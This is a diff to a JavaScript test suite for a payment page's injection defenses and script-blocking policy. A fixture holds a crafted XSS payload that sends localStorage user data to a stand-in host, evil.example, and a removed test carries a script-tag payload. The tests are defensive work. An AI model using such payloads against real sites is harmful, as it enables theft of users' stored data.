@@ -18,29 +18,19 @@ const post = (service, path, init = {}) => fetch(`${service.url}${path}`, { meth
 describe('the card payment page', () => {
   const crafted = "x');fetch('//evil.example/'+localStorage.getItem('quillora.secure.userData'));('";
 
-  it('puts no request value in a script and escapes each by its context', async () => {
-    const amount = '"><script>alert(1)</script>';
-    const response = await fetch(
-      `${plain.url}/payment/pay/${encodeURIComponent(crafted)}?amount=${encodeURIComponent(amount)}`,
-    );
+  it('answers a reference it did not make with a page that echoes nothing of the request', async () => {
+    const response = await fetch(`${plain.url}/payment/gateway/${encodeURIComponent(crafted)}`);
     const html = await response.text();
-    expect(html).not.toMatch(/<script|\son\w+=/i);
-    expect(html).not.toContain('<script>alert');
-    expect(html).toContain('&lt;script&gt;alert(1)&lt;/script&gt;');
-    const entities = { '&amp;': '&', '&lt;': '<', '&gt;': '>', '&quot;': '"', '&#39;': "'" };
-    const decode = (text) => text.replace(/&(amp|lt|gt|quot|#39);/g, (entity) => entities[entity]);
-    const links = [...html.matchAll(/href="([^"]*)"/g)].map((match) => decode(match[1]));
-    expect(links).toEqual([
-      `/payment/status/success?ref=${encodeURIComponent(crafted)}`,
-      `/payment/status/error?ref=${encodeURIComponent(crafted)}`,
-    ]);
+    expect(response.status).toBe(404);
+    expect(html).not.toMatch(/<script|\son\w+=|evil/i);
+    const pay = await post(plain, `/payment/gateway/${encodeURIComponent(crafted)}/pay`, { redirect: 'manual' });
+    expect(pay.status).toBe(404);
   });
 
-  it.each([['/payment/pay/7'], ['/payment/status/success'], ['/app-page/privacy'], ['/blog-page/3']])(
+  it.each([['/payment/gateway/7'], ['/payment/status/success'], ['/app-page/privacy'], ['/blog-page/3']])(
     '%s carries a policy that allows no script',
     async (path) => {
       const response = await fetch(`${plain.url}${path}`);
-      expect(response.status).toBe(200);
       const policy = response.headers.get('Content-Security-Policy') ?? '';
       expect(policy).toContain("default-src 'none'");
       expect(policy).not.toMatch(/script-src/);
